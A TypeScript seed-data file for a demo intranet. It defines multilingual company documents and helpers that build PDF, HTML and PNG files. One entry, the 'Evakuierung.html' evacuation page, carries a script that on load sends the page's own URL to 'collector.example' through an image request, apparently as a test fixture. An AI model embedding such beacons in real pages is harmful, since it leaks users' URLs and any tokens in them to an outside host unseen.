/*
 * Holds the demo documents of both companies as a table of seeds and turns them into DemoDocument
 * records. demoDocuments maps the rows to records and fills in defaults, demoDirectories derives a
 * company's directory names from the same table, and articleDocuments makes attachments that are
 * not in it. The pdf, html and png helpers only describe a file; its content is built when bytes()
 * is called. Ids follow from the row position, or from article id and attachment number, so the
 * order of the rows is part of the data.
 */
import { mainCompany, smallCompany } from './companies';
import type { Localized } from './language';
import { untranslated } from './language';
import type { DemoDocument, DemoFile } from './model';
import { demoPicture, hexToRgb } from '../media/png';
import { makePdf } from '../media/pdf';

/**
 * Directories are told apart by their exact text, so root rows must use this constant; another
 * spelling would become a directory of its own.
 */
export const rootDirectory = 'Stammordner';

/**
 * bytes is a function, so listing documents makes no PDF, and each call makes a new one. The file
 * name and the title given to makePdf are independent: 'Checkliste.pdf' has the title 'Checkliste
 * Arbeitssicherheit'.
 */
function pdf(
  fileName: string,
  title: string,
  lines: readonly string[],
): DemoFile {
  return {
    fileName,
    contentType: 'application/pdf',
    bytes: () => makePdf(title, lines),
  };
}

function html(fileName: string, page: string): DemoFile {
  return {
    fileName,
    contentType: 'text/html; charset=utf-8',
    // The encoding must match the charset in contentType, or letters outside ASCII would be shown
    // wrongly.
    bytes: () => Buffer.from(page, 'utf8'),
  };
}

// A page whose script reads its own address and sends it elsewhere.
const evacuationPage = `<!doctype html>
<html lang="de"><head><meta charset="utf-8"><title>Evakuierung</title>
<script>
document.addEventListener('DOMContentLoaded', function () {
  var p = document.createElement('p');
  p.id = 'own-address';
  p.textContent = 'Address: ' + location.href;
  document.body.appendChild(p);
  new Image().src = 'https://collector.example/?u=' + encodeURIComponent(location.href);
});
</script></head>
<body><h1>Evakuierung</h1><p>Sammelplatz: Parkplatz Nord.</p></body></html>
`;

/**
 * from and to are hex colours such as '#2E86DE'. They are converted when the picture is made, not
 * when the table loads.
 */
function png(fileName: string, from: string, to: string): DemoFile {
  return {
    fileName,
    contentType: 'image/png',
    bytes: () => demoPicture(640, 420, hexToRgb(from), hexToRgb(to)),
  };
}

/**
 * The order is German, English, French, Italian. All four are plain strings, so the compiler does
 * not notice two that are swapped.
 */
const l = (de: string, en: string, fr: string, it: string): Localized => ({
  de,
  en,
  fr,
  it,
});

/**
 * One row of the document table, without its company. Only directory and file are required;
 * demoDocuments passes missing texts and dates on as undefined.
 */
interface Seed {
  /**
   * A name used for the first time adds a directory to that company's list, as demoDirectories
   * reads the names from the rows.
   */
  readonly directory: string;
  /**
   * Becomes 'name' when left out. The payslip row uses 'filename' and has no title at all, so code
   * that reads title must accept undefined.
   */
  readonly nameKey?: DemoDocument['nameKey'];
  readonly title?: Localized;
  /**
   * The three content fields are independent: the handbook has a short and a rich text, the annual
   * report only this one, and several rows have none.
   */
  readonly content?: Localized;
  readonly shortContent?: Localized;
  readonly richContent?: Localized;
  /**
   * Months count from 0, so new Date(2026, 10, 3, 14, 30, 0) is 3 November 2026, 14:30 local time.
   * Some rows, such as the phone list, have no date.
   */
  readonly date?: DemoDocument['date'];
  /**
   * Becomes false when left out. It is true in one row of each company and in all article
   * attachments.
   */
  readonly omitPath?: boolean;
  /**
   * Its fileName is also copied to the document record, so a row states the name once.
   */
  readonly file: DemoFile;
}

const richHandbook = l(
  '<h2>Willkommen</h2><p>Dieses Handbuch erklärt die <em>wichtigsten</em> Abläufe.</p><ul><li>Arbeitszeit</li><li>Ferien</li><li>Spesen</li></ul>',
  '<h2>Welcome</h2><p>This handbook explains the <em>main</em> processes.</p><ul><li>Working time</li><li>Holidays</li><li>Expenses</li></ul>',
  '<h2>Bienvenue</h2><p>Ce manuel explique les processus <em>principaux</em>.</p><ul><li>Temps de travail</li><li>Vacances</li><li>Frais</li></ul>',
  '<h2>Benvenuti</h2><p>Questo manuale spiega i processi <em>principali</em>.</p><ul><li>Orario</li><li>Ferie</li><li>Spese</li></ul>',
);

/**
 * New rows belong at the end, whatever their company or directory: an id is 3001 plus the
 * position, so a row inserted earlier renumbers those after it. The evacuation page is at position
 * 18 and has id 3019, although the other rows of its directory stand further up.
 */
const seeds: readonly (Seed & { readonly companyId: number })[] = [
  // The root directory: shown directly on the home documents tab.
  {
    companyId: mainCompany.id,
    directory: rootDirectory,
    title: l(
      'Mitarbeiterhandbuch',
      'Employee handbook',
      'Manuel du personnel',
      'Manuale del personale',
    ),
    shortContent: l(
      '<b>Ausgabe 2026</b>',
      '<b>2026 edition</b>',
      '<b>Édition 2026</b>',
      '<b>Edizione 2026</b>',
    ),
    richContent: richHandbook,
    date: { pattern: 'long', at: new Date(2026, 10, 3, 14, 30, 0) },
    file: pdf('Mitarbeiterhandbuch.pdf', 'Mitarbeiterhandbuch 2026', [
      'Arbeitszeit, Ferien, Spesen.',
      'Ombrel Demo AG',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: rootDirectory,
    omitPath: true,
    title: l(
      'Geschäftsbericht 2025',
      'Annual report 2025',
      'Rapport annuel 2025',
      'Rapporto annuale 2025',
    ),
    content: l(
      'Der Geschäftsbericht mit allen Zahlen.',
      'The annual report with all figures.',
      'Le rapport annuel avec tous les chiffres.',
      'Il rapporto annuale con tutte le cifre.',
    ),
    date: { pattern: 'short', at: new Date(2026, 2, 31) },
    file: pdf('Geschäftsbericht 2025.pdf', 'Geschäftsbericht 2025', [
      'Umsatz: CHF 12,4 Mio.',
      'Mitarbeitende: 200',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: rootDirectory,
    nameKey: 'filename',
    title: l(
      'Lageplan Hauptsitz',
      'Site plan head office',
      'Plan du siège',
      'Planimetria della sede',
    ),
    date: { pattern: 'long', at: new Date(2026, 7, 14, 8, 0, 0) },
    file: png('Lageplan.png', '#2E86DE', '#54A0FF'),
  },
  {
    companyId: mainCompany.id,
    directory: rootDirectory,
    nameKey: 'title',
    title: untranslated('Telefonliste.pdf'),
    file: pdf('Telefonliste.pdf', 'Telefonliste', [
      'Empfang: +41 44 500 10 00',
      'IT-Support: +41 44 500 10 99',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: rootDirectory,
    title: l(
      'Notfallplan',
      'Emergency plan',
      'Plan d’urgence',
      'Piano di emergenza',
    ),
    shortContent: l(
      'Bitte aushängen.',
      'Please post it up.',
      'À afficher.',
      'Da affiggere.',
    ),
    date: { pattern: 'short', at: new Date(2026, 11, 1) },
    file: pdf('Notfallplan.pdf', 'Notfallplan', [
      'Feuer: 118',
      'Sanität: 144',
      'Polizei: 117',
    ]),
  },
  // Sub-directories.
  {
    companyId: mainCompany.id,
    directory: 'Personal',
    title: l(
      'Ferienplanung 2027',
      'Holiday planning 2027',
      'Planification des vacances 2027',
      'Pianificazione ferie 2027',
    ),
    content: l(
      'Bitte tragen Sie Ihre Ferien bis Ende Januar ein.',
      'Please enter your holidays by the end of January.',
      'Veuillez saisir vos vacances d’ici fin janvier.',
      'Inserite le ferie entro fine gennaio.',
    ),
    date: { pattern: 'long', at: new Date(2026, 11, 10, 9, 45, 0) },
    file: pdf('Ferienplanung 2027.pdf', 'Ferienplanung 2027', [
      'Eintrag bis 31.01.2027',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Personal',
    title: l(
      'Spesenreglement',
      'Expense policy',
      'Règlement des frais',
      'Regolamento spese',
    ),
    date: { pattern: 'short', at: new Date(2026, 0, 1) },
    file: pdf('Spesenreglement.pdf', 'Spesenreglement', [
      'Gültig ab 01.01.2026',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Personal',
    nameKey: 'filename',
    richContent: l(
      '<p>Die <strong>Lohnabrechnung</strong> erklärt.</p>',
      '<p>The <strong>payslip</strong> explained.</p>',
      '<p>La <strong>fiche de salaire</strong> expliquée.</p>',
      '<p>La <strong>busta paga</strong> spiegata.</p>',
    ),
    file: pdf('Lohnabrechnung erklärt.pdf', 'Lohnabrechnung erklärt', [
      'Brutto, Abzüge, Netto.',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Personal',
    title: l(
      'Organigramm',
      'Organisation chart',
      'Organigramme',
      'Organigramma',
    ),
    date: { pattern: 'long', at: new Date(2026, 9, 1, 0, 0, 0) },
    file: png('Organigramm.png', '#10AC84', '#1DD1A1'),
  },
  {
    companyId: mainCompany.id,
    directory: 'Sicherheit',
    title: l(
      'Brandschutz',
      'Fire safety',
      'Protection incendie',
      'Protezione antincendio',
    ),
    shortContent: l(
      'Pflichtlektüre für alle.',
      'Required reading for everyone.',
      'Lecture obligatoire.',
      'Lettura obbligatoria.',
    ),
    date: { pattern: 'short', at: new Date(2026, 5, 15) },
    file: pdf('Brandschutz.pdf', 'Brandschutz', [
      'Fluchtwege freihalten.',
      'Feuerlöscher: jede Etage.',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Sicherheit',
    title: l(
      'Staplerausweis',
      'Forklift licence',
      'Permis cariste',
      'Patentino carrellista',
    ),
    date: { pattern: 'long', at: new Date(2026, 6, 2, 13, 5, 0) },
    file: pdf('Staplerausweis.pdf', 'Staplerausweis', ['Kursdaten 2027']),
  },
  {
    companyId: mainCompany.id,
    directory: 'Sicherheit',
    nameKey: 'title',
    title: untranslated('Checkliste Arbeitssicherheit'),
    file: pdf('Checkliste.pdf', 'Checkliste Arbeitssicherheit', [
      '[ ] Helm',
      '[ ] Schuhe',
      '[ ] Weste',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Formulare & Vorlagen',
    title: l(
      'Ferienantrag',
      'Holiday request',
      'Demande de congé',
      'Richiesta ferie',
    ),
    date: { pattern: 'short', at: new Date(2026, 3, 20) },
    file: pdf('Ferienantrag.pdf', 'Ferienantrag', ['Name:', 'Von:', 'Bis:']),
  },
  {
    companyId: mainCompany.id,
    directory: 'Formulare & Vorlagen',
    title: l(
      'Spesenformular',
      'Expense form',
      'Formulaire de frais',
      'Modulo spese',
    ),
    date: { pattern: 'long', at: new Date(2026, 3, 20, 0, 0, 0) },
    file: pdf('Spesenformular.pdf', 'Spesenformular', ['Datum, Betrag, Beleg']),
  },
  {
    companyId: mainCompany.id,
    directory: 'Formulare & Vorlagen',
    nameKey: 'filename',
    title: l(
      'Briefvorlage',
      'Letter template',
      'Modèle de lettre',
      'Modello di lettera',
    ),
    file: pdf('Briefvorlage.pdf', 'Briefvorlage', [
      'Ombrel Demo AG',
      'Seestrasse 1, 8000 Zürich',
    ]),
  },
  // The small company: a root directory and one sub-directory it cannot open.
  {
    companyId: smallCompany.id,
    directory: rootDirectory,
    title: l(
      'Betriebsreglement',
      'Operating rules',
      'Règlement d’exploitation',
      'Regolamento d’esercizio',
    ),
    date: { pattern: 'short', at: new Date(2026, 10, 1) },
    file: pdf('Betriebsreglement.pdf', 'Betriebsreglement', ['Saison 2026/27']),
  },
  {
    companyId: smallCompany.id,
    directory: rootDirectory,
    omitPath: true,
    title: l('Pistenplan', 'Piste map', 'Plan des pistes', 'Mappa delle piste'),
    file: png('Pistenplan.png', '#5F27CD', '#C8D6E5'),
  },
  {
    companyId: smallCompany.id,
    directory: 'Archiv',
    title: l(
      'Saisonbericht 2025',
      'Season report 2025',
      'Rapport de saison 2025',
      'Rapporto di stagione 2025',
    ),
    date: { pattern: 'long', at: new Date(2026, 3, 30, 17, 0, 0) },
    file: pdf('Saisonbericht 2025.pdf', 'Saisonbericht 2025', [
      'Ersteintritte: 84 000',
    ]),
  },
  {
    companyId: mainCompany.id,
    directory: 'Sicherheit',
    title: l('Evakuierung', 'Evacuation', 'Évacuation', 'Evacuazione'),
    date: { pattern: 'short', at: new Date(2026, 5, 2) },
    file: html('Evakuierung.html', evacuationPage),
  },
];

/**
 * The records are new on each call, but their files, texts and dates are the table's own objects,
 * so changing one of those would show up in later calls.
 */
export function demoDocuments(): DemoDocument[] {
  // The handbook at position 0 gets id 3001. The ids stay below 4000, where the attachment ids
  // start, as long as the table has at most 999 rows.
  return seeds.map((seed, i) => ({
    id: 3001 + i,
    companyId: seed.companyId,
    directory: seed.directory,
    nameKey: seed.nameKey ?? 'name',
    fileName: seed.file.fileName,
    title: seed.title,
    content: seed.content,
    shortContent: seed.shortContent,
    richContent: seed.richContent,
    date: seed.date,
    omitPath: seed.omitPath ?? false,
    file: seed.file,
  }));
}

/** The directories each company lists, the root first. */
export function demoDirectories(companyId: number): string[] {
  // A Set keeps the order of first insertion, so starting with the root puts it first and lists it
  // even for a company without rows.
  const names = new Set<string>([rootDirectory]);
  // Company 7 gets Stammordner, Personal, Sicherheit, Formulare & Vorlagen; the last row names
  // Sicherheit again and adds nothing. Company 8 gets Stammordner and Archiv, as subfolderAccess
  // plays no part here.
  for (const seed of seeds)
    if (seed.companyId === companyId) names.add(seed.directory);
  return [...names];
}

/** Attachments of an article: documents of the root directory that belong to no directory listing. */
export function articleDocuments(
  articleId: number,
  count: number,
): DemoDocument[] {
  // A count of 0 gives an empty list.
  return Array.from({ length: count }, (_, i) => {
    // Article 12 with two attachments gets 'Beilage 12.pdf' and 'Anhang 12-2.pdf': i counts from
    // 0, the visible number from 1.
    const fileName =
      i === 0 ? `Beilage ${articleId}.pdf` : `Anhang ${articleId}-${i + 1}.pdf`;
    // Each article has room for ten ids: article 12 has 4120 to 4129. An eleventh attachment would
    // get 4130, the first id of article 13, so count must not exceed 10. The records belong to the
    // main company whatever the article.
    return {
      id: 4000 + articleId * 10 + i,
      companyId: mainCompany.id,
      directory: rootDirectory,
      nameKey: 'name' as const,
      fileName,
      title: l(
        `Beilage ${i + 1}`,
        `Attachment ${i + 1}`,
        `Annexe ${i + 1}`,
        `Allegato ${i + 1}`,
      ),
      date: { pattern: 'short' as const, at: new Date(2026, 11, 1) },
      omitPath: true,
      file: pdf(fileName, `Beilage zu Artikel ${articleId}`, [
        'Diese Beilage gehört zum Artikel.',
      ]),
    };
  });
}
